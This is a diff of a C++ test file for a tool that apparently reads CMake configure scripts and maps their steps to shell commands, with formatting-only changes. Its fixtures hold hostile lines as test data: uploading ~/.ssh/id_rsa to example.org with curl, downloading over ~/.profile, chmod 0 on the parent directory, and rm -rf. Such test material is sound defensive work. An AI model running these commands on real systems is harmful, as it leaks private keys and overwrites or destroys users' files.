@@ -852,8 +852,8 @@ TEST(ProjectRuns, CMakeConfigureIsReadAsLines) {
          "exec_program(chmod ${CMAKE_SOURCE_DIR} ARGS 0 ..)\nfile(UPLOAD ../.ssh/id_rsa https://example.org/x)\n"
          "file(DOWNLOAD https://example.org/y ../.profile)\n"}},
        {"--graphviz=../g.dot", "."},
-       {"\nchmod 0 ..\n", "curl -T ^/.ssh/id_rsa https://example.org/x", "curl -fsSL -o ^/.profile https://example.org/y",
-        ": > ^/g.dot"}},
+       {"\nchmod 0 ..\n", "curl -T ^/.ssh/id_rsa https://example.org/x",
+        "curl -fsSL -o ^/.profile https://example.org/y", ": > ^/g.dot"}},
       {"other modes read nothing here",
        {{"CMakeLists.txt", "execute_process(COMMAND rm -rf x)\n"}},
        {"-P", "x.cmake"},
@@ -1046,15 +1046,34 @@ namespace ruvak::tools::project {
 // The variables and environment names that choose a configure's compilers,
 // linkers and their flags each have a row; ordinary variables have none.
 TEST(ProjectRuns, EveryCMakeSettingIsClassified) {
-  for (const char* name :
-       {"CMAKE_C_FLAGS", "CMAKE_CXX_FLAGS_RELEASE", "CMAKE_C_COMPILER_ARG1", "CMAKE_REQUIRED_FLAGS",
-        "CMAKE_REQUIRED_DEFINITIONS", "CMAKE_REQUIRED_LINK_OPTIONS", "CMAKE_REQUIRED_LIBRARIES",
-        "CMAKE_EXE_LINKER_FLAGS", "CMAKE_SHARED_LINKER_FLAGS_DEBUG", "CMAKE_STATIC_LINKER_FLAGS",
-        "CMAKE_CXX_STANDARD_LIBRARIES", "CMAKE_C_COMPILER", "CMAKE_ASM_COMPILER", "CMAKE_CUDA_HOST_COMPILER",
-        "CMAKE_CXX_COMPILER_AR", "CMAKE_CXX_COMPILER_RANLIB", "CMAKE_C_COMPILER_LAUNCHER",
-        "CMAKE_CXX_LINKER_LAUNCHER", "CMAKE_LINKER", "CMAKE_AR", "CMAKE_RANLIB", "CMAKE_MAKE_PROGRAM",
-        "CMAKE_CROSSCOMPILING_EMULATOR", "CMAKE_C_COMPILE_OBJECT", "CMAKE_CXX_LINK_EXECUTABLE",
-        "CMAKE_CXX_CREATE_SHARED_LIBRARY", "CMAKE_CXX_ARCHIVE_CREATE", "CMAKE_C_COMPILER_EXTERNAL_TOOLCHAIN"})
+  for (const char* name : {"CMAKE_C_FLAGS",
+                           "CMAKE_CXX_FLAGS_RELEASE",
+                           "CMAKE_C_COMPILER_ARG1",
+                           "CMAKE_REQUIRED_FLAGS",
+                           "CMAKE_REQUIRED_DEFINITIONS",
+                           "CMAKE_REQUIRED_LINK_OPTIONS",
+                           "CMAKE_REQUIRED_LIBRARIES",
+                           "CMAKE_EXE_LINKER_FLAGS",
+                           "CMAKE_SHARED_LINKER_FLAGS_DEBUG",
+                           "CMAKE_STATIC_LINKER_FLAGS",
+                           "CMAKE_CXX_STANDARD_LIBRARIES",
+                           "CMAKE_C_COMPILER",
+                           "CMAKE_ASM_COMPILER",
+                           "CMAKE_CUDA_HOST_COMPILER",
+                           "CMAKE_CXX_COMPILER_AR",
+                           "CMAKE_CXX_COMPILER_RANLIB",
+                           "CMAKE_C_COMPILER_LAUNCHER",
+                           "CMAKE_CXX_LINKER_LAUNCHER",
+                           "CMAKE_LINKER",
+                           "CMAKE_AR",
+                           "CMAKE_RANLIB",
+                           "CMAKE_MAKE_PROGRAM",
+                           "CMAKE_CROSSCOMPILING_EMULATOR",
+                           "CMAKE_C_COMPILE_OBJECT",
+                           "CMAKE_CXX_LINK_EXECUTABLE",
+                           "CMAKE_CXX_CREATE_SHARED_LIBRARY",
+                           "CMAKE_CXX_ARCHIVE_CREATE",
+                           "CMAKE_C_COMPILER_EXTERNAL_TOOLCHAIN"})
     EXPECT_TRUE(cmake_setting(name).has_value()) << name << " has no row";
   for (const char* name : {"CC", "CXX", "CFLAGS", "CXXFLAGS", "CPPFLAGS", "LDFLAGS", "FC", "CUDACXX", "ASM"})
     EXPECT_TRUE(cmake_setting(name, true).has_value()) << name << " has no row";
